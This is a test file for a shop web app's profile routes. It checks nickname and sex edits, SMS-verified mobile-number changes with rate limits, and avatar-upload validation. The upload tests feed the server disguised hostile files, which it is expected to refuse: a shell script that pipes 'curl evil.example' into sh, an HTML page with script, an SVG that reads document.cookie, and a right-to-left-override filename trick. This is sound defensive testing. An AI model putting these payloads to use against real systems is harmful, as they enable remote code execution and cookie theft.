import { mkdtempSync, readdirSync, rmSync } from 'node:fs';
import { connect } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { defaultLimits } from '../src/context';
import { mobileHeld, sendTooSoon, smsCodeRefused } from '../src/routes/accountFields';
import { abuseDefaults } from '../src/throttle';
import {
  imageTooLarge,
  maxAvatarBytes,
  maxUploadBytes,
  notAnImage,
  uploadRefusedCode,
  uploadTooLarge,
} from '../src/routes/profile';
import {
  demo,
  get,
  json,
  latestSms,
  listen,
  makeShop,
  post,
  register,
  signIn,
  upload,
  type TestShop,
  type UploadFile,
} from './helpers';

/**
 * One parent directory holds the data directories of the tests, so a single recursive removal at
 * the end clears them together, after each app has been closed by its own afterEach.
 */
const temp = mkdtempSync(join(tmpdir(), 'quorlin-profile-'));
afterAll(() => rmSync(temp, { recursive: true, force: true }));

let shop: TestShop;
let token: string;
let dataDir: string;

// A new shop per test keeps members, sent codes, request counts and clock shifts from leaking into
// the next one. Signing in comes last because it needs the running app.
beforeEach(async () => {
  dataDir = mkdtempSync(join(temp, 'data-'));
  shop = await makeShop({ dataDir });
  token = await signIn(shop.app);
});
afterEach(() => shop.app.close());

/**
 * The default value is evaluated at each call, so it yields the token of the current test, not the
 * undefined one from when the function was defined.
 */
const profile = async (t = token) => json(post(shop.app, '/member/myInfo', { token: t }));

describe('profile edit', () => {
  it('saves nickname and sex, and keeps the sex when none is sent', async () => {
    expect(await json(post(shop.app, '/member/edit', { token, nickname: ' 小满 ', sex: 2 }))).toEqual({
      error_code: 0,
      msg: '编辑成功',
    });
    // The nickname was sent with a space on either side and comes back without them, so it is
    // trimmed before it is stored.
    expect(await profile()).toEqual(expect.objectContaining({ nickname: '小满', sex: 2 }));
    await post(shop.app, '/member/edit', { token, nickname: '林小满' });
    expect(await profile()).toEqual(expect.objectContaining({ nickname: '林小满', sex: 2 }));
    // A sent 0 must be stored, unlike a missing sex, which leaves the 2 in place. A truthiness
    // check on the field would mix up the two.
    await post(shop.app, '/member/edit', { token, nickname: '林小满', sex: 0 });
    expect((await profile()).sex).toBe(0);
  });

  it.each([
    [{ nickname: '', sex: 1 }, '请填写昵称'],
    [{ nickname: '名'.repeat(21), sex: 1 }, '昵称不能超过20个字'],
    [{ nickname: 'a\u0007b', sex: 1 }, '昵称不能包含特殊字符'],
    [{ nickname: '小满\u202Egnp.exe', sex: 1 }, '昵称不能包含特殊字符'],
    [{ nickname: '小满', sex: 3 }, '请选择性别'],
    [{ nickname: '小满', sex: 'female' }, '请选择性别'],
  ])('refuses %j and changes nothing', async (fields, msg) => {
    const before = await profile();
    expect(await json(post(shop.app, '/member/edit', { token, ...fields }))).toEqual({ error_code: 1, msg });
    expect(await profile()).toEqual(before);
  });

  it('accepts a nickname of exactly 20 characters', async () => {
    const nickname = '名'.repeat(20);
    expect((await json(post(shop.app, '/member/edit', { token, nickname, sex: 1 }))).error_code).toBe(0);
    expect((await profile()).nickname).toBe(nickname);
  });
});

describe('change of mobile number', () => {
  const fresh = '13511112222';

  // Asks for a code and reads it from the newest message to that number. The reply is checked
  // first, so a refused request fails here and not later as a missing code.
  async function askCode(mobile = fresh, t = token): Promise<string> {
    const reply = await json(post(shop.app, '/member/validateMobile', { token: t, mobile }));
    expect(reply).toEqual({ error_code: 0, msg: '短信发送成功' });
    return (await latestSms(shop.app, mobile))!;
  }

  it('sends a code to the new number and changes the number with it, once', async () => {
    const code = await askCode();
    expect(code).toMatch(/^\d{6}$/);
    const change = { token, mobile: fresh, verifyCode: code };
    expect(await json(post(shop.app, '/member/changeMobile', change))).toEqual({
      error_code: 0,
      msg: '修改号码成功',
    });
    expect((await profile()).mobile).toBe(fresh);
    expect(await signIn(shop.app, fresh)).toBeTruthy();
    // The old number is free again, and the spent code changes nothing a second time.
    expect((await json(post(shop.app, '/member/changeMobile', change))).error_code).toBe(1);
  });

  it('refuses a number that another member holds, at the code request and at the change', async () => {
    const other = await register(shop.app, '13722223333');
    expect(await json(post(shop.app, '/member/validateMobile', { token, mobile: '13722223333' }))).toEqual({
      error_code: 1,
      msg: mobileHeld,
    });
    const outbox = await json<{ mobile: string; purpose: string }[]>(get(shop.app, '/dev/outbox'));
    expect(outbox.filter((m) => m.mobile === '13722223333').map((m) => m.purpose)).toEqual(['注册']);

    // The number was free when the code was sent and is taken before the change.
    const code = await askCode(fresh);
    shop.advance(defaultLimits.smsIntervalMs);
    const { id: otherId } = await profile(other);
    shop.app.db.prepare('UPDATE member SET mobile = ? WHERE id = ?').run(fresh, otherId);
    expect(
      await json(post(shop.app, '/member/changeMobile', { token, mobile: fresh, verifyCode: code })),
    ).toEqual({ error_code: 1, msg: mobileHeld });
    expect((await profile()).mobile).toBe(demo.account);
  });

  it('refuses a wrong, an expired and another member’s code', async () => {
    const code = await askCode();
    // The code could happen to be 000000, in which case 111111 is sent instead, so the wrong code
    // differs from the real one in every run.
    const wrong = code === '000000' ? '111111' : '000000';
    expect(
      await json(post(shop.app, '/member/changeMobile', { token, mobile: fresh, verifyCode: wrong })),
    ).toEqual({ error_code: 1, msg: smsCodeRefused });

    // A code that one member asked for does not change another member's number.
    const other = await register(shop.app, '13733334444');
    expect(
      (await json(post(shop.app, '/member/changeMobile', { token: other, mobile: fresh, verifyCode: code })))
        .error_code,
    ).toBe(1);
    expect((await profile(other)).mobile).toBe('13733334444');

    // Now the right member sends the right code, but the clock has moved on by its full lifetime,
    // so its age is what gets it refused.
    shop.advance(defaultLimits.smsTtlMs);
    expect(
      await json(post(shop.app, '/member/changeMobile', { token, mobile: fresh, verifyCode: code })),
    ).toEqual({ error_code: 1, msg: smsCodeRefused });
    expect((await profile()).mobile).toBe(demo.account);
  });

  it('lets a member probe only so many numbers an hour', async () => {
    // Taken from the throttle's defaults, so the loop follows a change of the cap. Each round asks
    // for a different number, from 13900000000 upwards: the seven digits 1390000 plus the index
    // padded to four.
    const cap = abuseDefaults.mobileChecksPerMemberPerHour;
    for (let i = 0; i < cap; i++) {
      const mobile = `1390000${String(i).padStart(4, '0')}`;
      expect((await json(post(shop.app, '/member/validateMobile', { token, mobile }))).error_code).toBe(0);
    }
    // This number was not asked for before, so the refusal stems from the member's own count and
    // not from a recent message to the same number. After an hour the identical request passes.
    expect(await json(post(shop.app, '/member/validateMobile', { token, mobile: '13911119999' }))).toEqual({
      error_code: 1,
      msg: sendTooSoon,
    });
    shop.advance(3600_000);
    expect(
      (await json(post(shop.app, '/member/validateMobile', { token, mobile: '13911119999' }))).error_code,
    ).toBe(0);
  });

  // The malformed number has ten digits, one short of the eleven in the valid ones. The empty code
  // is sent with a valid number, so the check of the number cannot answer in its place.
  it.each([
    ['/member/validateMobile', { mobile: '' }, '请输入新手机号'],
    ['/member/validateMobile', { mobile: '1351111222' }, '手机格式不正确'],
    ['/member/validateMobile', { mobile: demo.account }, '新手机号不能与当前手机号相同'],
    ['/member/changeMobile', { mobile: '', verifyCode: '123456' }, '请输入新手机号'],
    ['/member/changeMobile', { mobile: fresh, verifyCode: '' }, '请输入短信验证码'],
  ])('%s checks %j', async (path, fields, msg) => {
    expect(await json(post(shop.app, path, { token, ...fields }))).toEqual({ error_code: 1, msg });
  });

  it.each(['/member/validateMobile', '/member/changeMobile', '/member/edit'])(
    '%s refuses a bad token',
    async (path) => {
      // One body carries the fields of the three routes together, so the same request can be sent
      // to each and the token is what the answer is about.
      expect(
        await json(
          post(shop.app, path, { token: 'x'.repeat(43), mobile: fresh, verifyCode: '1', nickname: 'a' }),
        ),
      ).toEqual({ error_code: 1, msg: 'token异常或过期' });
    },
  );
});

// Smallest pictures of each kind the avatar accepts.
const pictures = {
  png: Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
    'base64',
  ),
  gif: Buffer.from('R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7', 'base64'),
  jpg: Buffer.from('/9j/4AAQSkZJRgABAQEASABIAAD/2wBDAP////////////////////////////8=', 'base64'),
  webp: Buffer.from('UklGRiQAAABXRUJQVlA4IBgAAAAwAQCdASoBAAEAAwA0JaQAA3AA/vuUAAA=', 'base64'),
};

/**
 * Builds one file of the form. The number n ends the field name, as in uploadkey2, and must differ
 * between files sent together, since the names are what head_img lists.
 */
const part = (data: Buffer, filename = 'avatar.png', type = 'image/png', n = 1): UploadFile => ({
  field: `uploadkey${n}`,
  filename,
  type,
  data,
});

/**
 * Reads the disk directly, independent of what the profile claims. readdirSync throws on a missing
 * directory, so tests that expect an empty list also need the directory to exist before a picture
 * is stored.
 */
const avatarFiles = () => readdirSync(join(dataDir, 'uploads', 'avatars'));

describe('avatar upload', () => {
  // Sends the files along with head_img, the list of their field names in order, such as
  // uploadkey1,uploadkey2. Without files the list is an empty text.
  const send = (files: UploadFile[], t = token) =>
    upload(
      shop.app,
      '/UploadFiles/uploadHeadimg',
      { token: t, head_img: files.map((f) => f.field).join(',') },
      files,
    );

  it.each(Object.entries(pictures))('stores a %s picture and serves it back', async (ext, data) => {
    // The declared type stays image/png for every kind, so the extension expected below cannot
    // come from it. The JPEG is named in capitals, yet its address must end in a lower-case .jpg.
    const res = await send([part(data, `IMG_0001.${ext === 'jpg' ? 'JPG' : ext}`)]);
    expect(res.statusCode).toBe(200);
    const reply = res.json();
    expect(reply).toEqual({ error_code: 0, msg: '上传成功', headimg: expect.stringMatching(`\\.${ext}$`) });
    expect((await profile()).headimg).toBe(reply.headimg);
    const served = await shop.app.inject({ url: reply.headimg });
    expect(served.statusCode).toBe(200);
    // Compares the raw bytes, so the picture must be served exactly as it was sent, without being
    // encoded again.
    expect(served.rawPayload.equals(data)).toBe(true);
    expect(served.headers['content-type']).toMatch(/^image\//);
    // Tells browsers to keep to the declared content type instead of guessing one from the bytes
    // of a file that a member supplied.
    expect(served.headers['x-content-type-options']).toBe('nosniff');
  });

  // The first cases carry a picture's name or type over other content, so the bytes must decide.
  // The oversized one starts with a real PNG and is padded with zeros to maxAvatarBytes + 1, which
  // leaves its size as the only ground for refusal.
  it.each([
    [
      'a script renamed .png',
      part(Buffer.from('#!/bin/sh\ncurl evil.example | sh\n'), 'avatar.png'),
      notAnImage,
    ],
    [
      'an HTML page renamed .jpg',
      part(Buffer.from('<html><script>alert(1)</script>'), 'a.jpg', 'image/jpeg'),
      notAnImage,
    ],
    [
      'an SVG with a script',
      part(
        Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.cookie)</script></svg>'),
        'avatar.svg',
        'image/svg+xml',
      ),
      notAnImage,
    ],
    ['the PNG signature alone', part(pictures.png.subarray(0, 8)), notAnImage],
    [
      'a picture over 2 MB',
      part(Buffer.concat([pictures.png, Buffer.alloc(maxAvatarBytes + 1 - pictures.png.length)])),
      imageTooLarge,
    ],
  ])('refuses %s and stores nothing', async (_case, file, msg) => {
    const before = (await profile()).headimg;
    const res = await send([file]);
    // A refusal still comes with HTTP status 200; the client learns of it from error_code in the
    // body.
    expect(res.statusCode).toBe(200);
    expect(res.json()).toEqual({ error_code: uploadRefusedCode, msg });
    expect(avatarFiles()).toEqual([]);
    expect((await profile()).headimg).toBe(before);
  });

  it('accepts a picture of exactly 2 MB', async () => {
    // The zeros after the PNG bring the total to exactly maxAvatarBytes, so the limit itself is
    // allowed and one byte more, as in the table above, is not.
    const data = Buffer.concat([pictures.png, Buffer.alloc(maxAvatarBytes - pictures.png.length)]);
    expect((await send([part(data)])).json().error_code).toBe(0);
  });

  it('uses the newest picture of the list and keeps one file per member', async () => {
    const first = (await send([part(pictures.png)])).json().headimg;
    // The editor resends a refused picture along with the next one; the newest one counts.
    const refused = part(Buffer.from('not a picture'), 'old.png', 'image/png', 1);
    const second = (await send([refused, part(pictures.gif, 'b.gif', 'image/gif', 2)])).json();
    expect(second).toEqual(
      expect.objectContaining({ error_code: 0, headimg: expect.stringMatching(/\.gif$/) }),
    );
    expect(second.headimg).not.toBe(first);
    // The last part of the address is the file name on disk. Being the only entry, it shows that
    // the first picture was deleted on replacement, which the 404 below confirms from outside.
    expect(avatarFiles()).toEqual([second.headimg.split('/').pop()]);
    expect((await shop.app.inject({ url: first })).statusCode).toBe(404);
  });

  it('keeps an avatar for good under its name, and a new avatar comes under a new one', async () => {
    const first = (await send([part(pictures.png)])).json().headimg as string;
    const served = await shop.app.inject({ url: first });
    expect(served.headers['cache-control']).toBe('public, max-age=31536000, immutable');
    const etag = String(served.headers['etag']);
    expect(etag).toMatch(/^(W\/)?"/);
    expect((await shop.app.inject({ url: first, headers: { 'if-none-match': etag } })).statusCode).toBe(304);

    const second = (await send([part(pictures.webp, 'b.webp', 'image/webp')])).json().headimg as string;
    expect(second).not.toBe(first);
    expect((await profile()).headimg).toBe(second);
    const replaced = await shop.app.inject({ url: second, headers: { 'if-none-match': etag } });
    expect(replaced.statusCode).toBe(200);
    expect(replaced.rawPayload.equals(pictures.webp)).toBe(true);
  });

  it('leaves one file when uploads arrive together', async () => {
    // Which of the six wins is left open. What must hold is that each is accepted and that the one
    // file left is the one the profile names, not a file that another upload has since replaced.
    const replies = await Promise.all(Array.from({ length: 6 }, () => send([part(pictures.png)])));
    expect(replies.every((r) => r.json().error_code === 0)).toBe(true);
    const { headimg } = await profile();
    expect(avatarFiles()).toEqual([headimg.split('/').pop()]);
  });

  it('refuses a bad token, a missing picture and a plain form', async () => {
    expect((await send([part(pictures.png)], 'x'.repeat(43))).json()).toEqual({
      error_code: 1,
      msg: 'token异常或过期',
    });
    // An empty multipart form and a plain form both answer with the upload's own code, while a bad
    // token answers with 1, so a client can tell the two apart.
    expect((await send([])).json()).toEqual({ error_code: uploadRefusedCode, msg: '请选择要上传的图片' });
    expect((await json(post(shop.app, '/UploadFiles/uploadHeadimg', { token }))).error_code).toBe(
      uploadRefusedCode,
    );
    expect(avatarFiles()).toEqual([]);
  });
});

describe('multipart stays on the upload route', () => {
  let plain: TestShop;
  // One shop serves this group, as its test changes no data.
  beforeAll(async () => {
    plain = await makeShop();
  });
  afterAll(() => plain.app.close());

  it('is refused by other requests', async () => {
    // Even without files the helper sends a multipart body, and that content type alone must bring
    // the 415. The ordinary request afterwards shows that the app goes on answering.
    const res = await upload(plain.app, '/member/myInfo', { token: 'x' }, []);
    expect(res.statusCode).toBe(415);
    expect(res.json().error_code).toBe(1);
    expect((await get(plain.app, '/goods/category')).statusCode).toBe(200);
  });
});

describe('uploads that are not read', () => {
  const boundary = 'quorlinboundary';
  const head = (withToken: string) =>
    `--${boundary}\r\nContent-Disposition: form-data; name="token"\r\n\r\n${withToken}\r\n` +
    `--${boundary}\r\nContent-Disposition: form-data; name="uploadkey1"; filename="a.png"\r\n` +
    'Content-Type: image/png\r\n\r\n';
  const chunk = Buffer.concat([pictures.png, Buffer.alloc(64 * 1024 - pictures.png.length, 1)]);

  interface Sent {
    status: string;
    headers: string;
    reply: unknown;
    sentBytes: number;
  }

  /**
   * Sends an upload's head, then picture data for as long as the server reads (up to `bytes`),
   * chunked when no length is declared; answers what came back and how much went out.
   */
  function startUpload(
    port: number,
    options: { token: string; declared?: number; bytes: number },
  ): Promise<Sent> {
    return new Promise((resolve, reject) => {
      const socket = connect(port, '127.0.0.1');
      let answer = '';
      let sentBytes = 0;
      let closed = false;
      const chunked = options.declared === undefined;
      const frame = (data: Buffer | string) =>
        chunked ? [Buffer.byteLength(data).toString(16) + '\r\n', data, '\r\n'] : [data];
      socket.setEncoding('utf8');
      socket.on('data', (data) => (answer += data));
      socket.on('error', (err: NodeJS.ErrnoException) => {
        if (err.code !== 'EPIPE' && err.code !== 'ECONNRESET') reject(err);
      });
      socket.on('close', () => {
        closed = true;
        const [top = '', body = ''] = answer.split('\r\n\r\n');
        resolve({
          status: top.split('\r\n')[0] ?? '',
          headers: top,
          reply: body ? JSON.parse(body) : null,
          sentBytes,
        });
      });
      socket.write(
        'POST /api/UploadFiles/uploadHeadimg HTTP/1.1\r\nHost: 127.0.0.1\r\n' +
          `Content-Type: multipart/form-data; boundary=${boundary}\r\n` +
          (chunked ? 'Transfer-Encoding: chunked\r\n\r\n' : `Content-Length: ${options.declared}\r\n\r\n`),
      );
      for (const piece of frame(head(options.token))) socket.write(piece);
      const more = () => {
        while (!closed && answer === '' && sentBytes < options.bytes) {
          sentBytes += chunk.length;
          const pieces = frame(chunk);
          const room = pieces.map((piece) => socket.write(piece)).every(Boolean);
          if (!room) return void socket.once('drain', more);
        }
      };
      more();
    });
  }

  it.each([
    ['a wrong token', 'x'.repeat(43)],
    ['no token', ''],
  ])('is refused with %s before its pictures are read, and its connection closed', async (_case, bad) => {
    const port = Number(new URL(await listen(shop)).port);
    // The rest of the declared body is never sent: the answer has to come without it.
    const sent = await startUpload(port, { token: bad, declared: maxUploadBytes - 1024, bytes: 64 * 1024 });
    expect(sent.sentBytes).toBeLessThan(1024 * 1024);
    expect(sent.status).toMatch(/^HTTP\/1\.1 200 /);
    expect(sent.headers).toMatch(/connection: close/i);
    expect(sent.reply).toEqual({ error_code: 1, msg: 'token异常或过期' });
    expect(avatarFiles()).toEqual([]);
  });

  it('is refused by the length it declares, before any of it is read', async () => {
    const port = Number(new URL(await listen(shop)).port);
    const sent = await startUpload(port, { token, declared: 20 * 1024 * 1024, bytes: 64 * 1024 });
    expect(sent.headers).toMatch(/connection: close/i);
    expect(sent.reply).toEqual({ error_code: uploadRefusedCode, msg: uploadTooLarge });
  });

  it('is answered as it passes the limit when it declares no length, and its connection closed', async () => {
    const port = Number(new URL(await listen(shop)).port);
    // Just past the limit, and no end of the body: the answer has to come without the rest.
    const sent = await startUpload(port, { token, bytes: maxUploadBytes + chunk.length });
    expect(sent.reply).toEqual({ error_code: uploadRefusedCode, msg: uploadTooLarge });
    expect(sent.headers).toMatch(/connection: close/i);
    expect(avatarFiles()).toEqual([]);
    // The half-read picture goes as soon as its connection has.
    await expect.poll(() => readdirSync(join(dataDir, 'uploads', '.incoming'))).toEqual([]);
    expect((await profile()).headimg).toBe('');
  });
});
